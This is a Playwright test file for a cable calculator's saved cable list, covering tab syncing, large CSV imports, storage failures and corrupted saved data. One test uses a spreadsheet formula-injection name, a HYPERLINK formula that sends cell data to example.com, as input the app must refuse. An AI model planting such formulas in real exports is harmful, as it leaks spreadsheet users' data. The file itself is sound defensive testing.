// "My cables" as the browser keeps it: two tabs changing the one list, a list of a
// hundred thousand entries taken whole or not at all and shown a page at a time, a
// kept list that cannot be used set aside while the calculator starts, texts that are
// long or hold reordering controls, formulas kept out of the exported file, and
// storage that keeps nothing said at start.
import { readFile } from 'node:fs/promises';
import { test, expect } from './fixtures.js';
import { addListEntry, typeRows } from './cable_form.js';

const keptKey = 'tubora.cables.kept';

async function opened(page) {
  const errors = [];
  page.on('pageerror', (error) => errors.push(error.message));
  await page.goto('./');
  await expect(page.locator('body')).toHaveAttribute('data-state', 'ready');
  return errors;
}

const listOf = (page) => page.getByRole('list', { name: 'My cables' });
const kept = (page) => page.evaluate((key) => JSON.parse(localStorage.getItem(key)), keptKey);

async function exported(page, button = 'export the list (CSV)') {
  const download = page.waitForEvent('download');
  await page.getByRole('button', { name: button }).click();
  return readFile(await (await download).path(), 'utf8');
}

// Sizes a conductor run: the calculator works whatever the list.
async function calculates(page) {
  await page.getByLabel('count of 2.5 mm² conductors', { exact: true }).fill('3');
  await page.getByRole('button', { name: 'calculate' }).click();
  await expect(page.locator('#sized')).toBeVisible();
}

test('two tabs of one browser lose none of each other\'s changes, and their rows follow', async ({ context }) => {
  const first = await context.newPage();
  const second = await context.newPage();
  const errors = [...(await opened(first)), ...(await opened(second))];

  await addListEntry(first, { name: 'SWA 4 3c', diameter: '17.02' });
  await addListEntry(second, { name: 'NYM 3x1.5', diameter: '8.6' });
  for (const page of [first, second]) await expect(listOf(page).getByRole('listitem')).toHaveCount(2);

  // A diameter changed in the first tab is not undone by the second tab's next change.
  await first.getByRole('button', { name: 'change NYM 3x1.5' }).click();
  await first.getByLabel('outside diameter mm', { exact: true }).fill('9.1');
  await first.getByRole('button', { name: 'save', exact: true }).click();
  await addListEntry(second, { name: 'H07RN-F 3G2.5', diameter: '11.2' });
  await second.getByRole('button', { name: 'remove SWA 4 3c' }).click();
  const expected = [
    ['NYM 3x1.5', '9.1', ''],
    ['H07RN-F 3G2.5', '11.2', ''],
  ];
  expect(await kept(first)).toEqual(expected);
  for (const page of [first, second]) {
    await expect(listOf(page).getByRole('listitem')).toHaveCount(2);
    await expect(listOf(page)).toContainText('9.1 mm');
    await expect(listOf(page)).not.toContainText('SWA 4 3c');
  }

  // A row of the first tab takes an entry; the second tab renames it, and the row
  // follows; an entry the other tab had removed is saved again rather than lost.
  await first.getByRole('radio', { name: 'Multi or single core cables' }).check();
  await typeRows(first, [['NYM 3x1.5', '2', 'list']]);
  await second.getByRole('button', { name: 'change NYM 3x1.5' }).click();
  await second.getByLabel('name', { exact: true }).fill('NYM-J 3x1.5');
  await second.getByRole('button', { name: 'save', exact: true }).click();
  await expect(first.getByLabel('cable from my cables, row 1')).toHaveValue('NYM-J 3x1.5');
  await first.getByRole('button', { name: 'change H07RN-F 3G2.5' }).click();
  await second.getByRole('button', { name: 'remove H07RN-F 3G2.5' }).click();
  await first.getByLabel('outside diameter mm', { exact: true }).fill('11.5');
  await first.getByRole('button', { name: 'save', exact: true }).click();
  await expect(first.locator('#my-cables-status')).toHaveText('H07RN-F 3G2.5 added to your cables again: another tab had removed it.');
  expect(await kept(second)).toEqual([
    ['NYM-J 3x1.5', '9.1', ''],
    ['H07RN-F 3G2.5', '11.5', ''],
  ]);
  await expect(listOf(second)).toContainText('11.5 mm');
  expect(errors).toEqual([]);
});

test.describe('a long list', () => {
  // 127,000 entries in 0.8 MB, the names differing at their end.
  const entries = 127000;
  const file = `name,diameter\n${Array.from({ length: entries }, (_, i) => `c${i.toString(36)},${1 + (i % 9)}`).join('\n')}\n`;

  test('is taken whole, kept, found by a search and shown a page at a time', async ({ calculator: page }) => {
    await addListEntry(page, { name: 'SWA 4 3c', diameter: '17.02' });
    page.once('dialog', (dialog) => dialog.accept());
    await page.getByLabel('import a list (CSV)').setInputFiles({ name: 'catalogue.csv', mimeType: 'text/csv', buffer: Buffer.from(file) });
    await expect(page.locator('#my-cables-status')).toHaveText(`${entries} cables read from catalogue.csv.`);
    await expect(listOf(page).getByRole('listitem')).toHaveCount(50);
    await expect(page.locator('#my-cables-page')).toHaveText(`1–50 of ${entries}`);
    await page.getByRole('button', { name: 'next' }).click();
    await expect(listOf(page).getByRole('listitem').first()).toContainText(`c${(50).toString(36)}`);
    await page.getByLabel('search by name or note').fill('CZZ');
    const found = Array.from({ length: entries }, (_, i) => `c${i.toString(36)}`).filter((name) => name.includes('czz')).length;
    await expect(page.locator('#my-cables-page')).toHaveText(`1–${found} of ${found} found of ${entries}`);
    await expect(listOf(page).getByRole('listitem')).toHaveCount(found);
    expect((await kept(page)).length).toBe(entries);

    // The page starts with it, and a row takes an entry from it.
    await page.reload();
    await expect(page.locator('body')).toHaveAttribute('data-state', 'ready');
    await expect(page.locator('#my-cables-page')).toHaveText(`1–50 of ${entries}`);
    await page.getByRole('radio', { name: 'Multi or single core cables' }).check();
    await typeRows(page, [['c2pa6', '2', 'list']]);
    await page.getByRole('button', { name: 'calculate' }).click();
    await expect(page.locator('#explanation-lines li').first()).toContainText('row 1: c2pa6, outside diameter');
    const height = await page.evaluate(() => document.documentElement.scrollHeight);
    expect(height).toBeLessThan(20000);
  });

  test('that storage has no room for is refused whole: the list on screen and kept stays as it was', async ({ calculator: page }) => {
    await addListEntry(page, { name: 'SWA 4 3c', diameter: '17.02' });
    await page.evaluate(() => {
      // Storage all but full: what is left holds a short list, not the long one.
      for (let size = 1 << 22; size >= 1024; size >>= 1) {
        for (let part = 0; ; ++part) {
          try {
            localStorage.setItem(`filler ${size} ${part}`, 'x'.repeat(size));
          } catch {
            break;
          }
        }
      }
    });
    page.once('dialog', (dialog) => dialog.accept());
    await page.getByLabel('import a list (CSV)').setInputFiles({ name: 'catalogue.csv', mimeType: 'text/csv', buffer: Buffer.from(file) });
    await expect(page.locator('#import-problem')).toHaveText(
      `catalogue.csv: the ${entries} cables do not fit in this browser's storage. Your cables are as they were.`,
    );
    await expect(listOf(page).getByRole('listitem')).toHaveCount(1);
    expect(await kept(page)).toEqual([['SWA 4 3c', '17.02', '']]);
    expect(await exported(page)).toContain('SWA 4 3c');
  });
});

test.describe('a kept list that cannot be used', () => {
  const spoilt = [
    [keptKey, 'not a list{'],
    [keptKey, '{"name":"SWA"}'],
    [keptKey, '[["SWA","17.02"]]'],
    ['tubora.cables', '[{"name":"SWA","diameter":17.02,"note":""}]'],
    [keptKey, '[["SWA","17.02",""],["NYM","abc",""]]', "entry 2: the diameter 'abc' of 'NYM' is not a number of mm above 0"],
    ['tubora.cables', '[{"name":"SWA","diameter":"17.02","note":""},{"name":"SWA","diameter":"9","note":""}]', "entry 2: the name 'SWA' is listed twice"],
    // Kept before such names were refused.
    [keptKey, '[["=SUM(A1)","12",""]]', "entry 1: the name '=SUM(A1)' starts with '=': a name may not start with = + - or @, which spreadsheets take for a formula"],
  ];
  for (const [key, text, reason] of spoilt) {
    test(`${key}: ${text}`, async ({ calculator: page }) => {
      await page.evaluate(([where, what]) => localStorage.setItem(where, what), [key, text]);
      await page.reload();
      await expect(page.locator('body')).toHaveAttribute('data-state', 'ready');
      const notice = page.locator('#set-aside');
      await expect(notice).toContainText('cannot be used, so it was set aside');
      if (reason) await expect(page.locator('#set-aside-reason')).toHaveText(reason);
      await expect(page.locator('#my-cables-empty')).toBeVisible();
      await calculates(page);
      expect(await exported(page, 'export the list set aside')).toBe(text);

      // The list works again, and the set-aside text stays until it is discarded.
      await addListEntry(page, { name: 'NYM 3x1.5', diameter: '8.6' });
      await page.reload();
      await expect(listOf(page).getByRole('listitem')).toHaveCount(1);
      await expect(notice).toBeVisible();
      await page.getByRole('button', { name: 'discard it' }).click();
      await page.reload();
      await expect(page.locator('body')).toHaveAttribute('data-state', 'ready');
      await expect(notice).toBeHidden();
    });
  }

  test('a list kept by an earlier version is moved, not set aside', async ({ calculator: page }) => {
    await page.evaluate(() => localStorage.setItem('tubora.cables', '[{"name":"SWA 4 3c","diameter":"17.02","note":"maker A"}]'));
    await page.reload();
    await expect(listOf(page)).toContainText('SWA 4 3c17.02 mmmaker A');
    await expect(page.locator('#set-aside')).toBeHidden();
    expect(await kept(page)).toEqual([['SWA 4 3c', '17.02', 'maker A']]);
  });
});

test('long names and notes are shown shortened and isolated, and kept and exported whole', async ({ calculator: page }) => {
  const name = `\u202E${'N'.repeat(99990)}end`;
  const note = `${'n'.repeat(5000)} maker\u2067 B`;
  await addListEntry(page, { name, diameter: '12.5', note });
  const item = listOf(page).getByRole('listitem');
  const shownName = await item.locator('bdi.my-cable-name').textContent();
  expect(shownName).toMatch(/^\\u202EN+…N+end$/);
  expect([...shownName].length).toBe(301);
  await expect(item.locator('bdi.my-cable-note')).toHaveText(/^n{150}…n+ maker\\u2067 B$/);
  const status = await page.locator('#my-cables-status').textContent();
  expect(status.length).toBeLessThan(400);
  expect(status).toMatch(/ added to your cables\.$/);
  const height = await page.evaluate(() => document.documentElement.scrollHeight);
  expect(height).toBeLessThan(6000);

  const file = await exported(page);
  expect(file).toContain(name.slice(1));
  expect(file).toContain(note);
  expect((await kept(page))[0]).toEqual([name, '12.5', note]);
  await item.getByRole('button', { name: /^change / }).click();
  await expect(page.getByLabel('name', { exact: true })).toHaveValue(name);
});

// Depends on the core refusing such names and writing such notes as text.
test('a formula is refused as a name and exported as text as a note', async ({ calculator: page }) => {
  await addListEntry(page, { name: '=HYPERLINK("http://example.com/?"&A1,"click")', diameter: '12' });
  await expect(page.locator('#entry-error')).toBeVisible();
  const field = page.getByLabel('name', { exact: true });
  await expect(field).toBeFocused();
  await expect(field).toHaveAttribute('aria-invalid', 'true');
  await expect(listOf(page).getByRole('listitem')).toHaveCount(0);

  await addListEntry(page, { name: 'SWA 4 3c', diameter: '17.02', note: '=1+2' });
  const file = await exported(page);
  expect(file.split('\n')[1]).toMatch(/'=1\+2"?$/);
  expect(file).not.toMatch(/,"?=1\+2/);
});

test.describe('storage that keeps nothing', () => {
  const browsers = {
    full: () => {
      Storage.prototype.setItem = () => {
        throw new DOMException('The quota has been exceeded.', 'QuotaExceededError');
      };
    },
    'turned off': () => {
      Object.defineProperty(window, 'localStorage', {
        get() {
          throw new DOMException('Access is denied for this document.', 'SecurityError');
        },
      });
    },
  };
  for (const [how, storage] of Object.entries(browsers)) {
    test(`${how}: said at start, and the list and the decimal symbol work for the visit`, async ({ page }) => {
      await page.addInitScript(storage);
      const errors = await opened(page);
      const notice = page.locator('#storage-notice');
      await expect(notice).toBeVisible();
      await expect(notice).toContainText('the decimal symbol you choose');
      await expect(page.locator('#my-cables-storage')).toBeVisible();
      await addListEntry(page, { name: 'SWA 4 3c', diameter: '17.02' });
      await addListEntry(page, { name: 'NYM 3x1.5', diameter: '8.6' });
      await page.getByRole('button', { name: 'remove SWA 4 3c' }).click();
      await expect(listOf(page).getByRole('listitem')).toHaveCount(1);
      await calculates(page);
      await page.getByLabel('decimal symbol').selectOption(',');
      await expect(listOf(page)).toContainText('8,6 mm');
      expect(errors).toEqual([]);
    });
  }
});
